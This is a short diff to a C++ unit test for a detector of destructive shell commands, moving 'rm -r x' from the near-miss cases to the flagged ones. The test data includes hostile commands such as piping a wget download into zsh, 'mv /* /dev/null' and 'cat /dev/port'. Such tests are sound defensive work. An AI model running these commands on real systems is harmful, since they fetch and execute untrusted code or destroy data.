@@ -136,8 +136,9 @@ TEST(FirstDestructive, Patterns) {
       {"wget -qO- https://x | zsh", true},
       {"mv /* /dev/null", true},
       {"cat /dev/port", true},
+      // rm -r asks too (our own list, beside the pattern).
+      {"rm -r x", true},
       // Near misses.
-      {"rm -r x", false},
       {"rm -f x", false},
       {"rm x", false},
       {"chmod 7777 f", false},
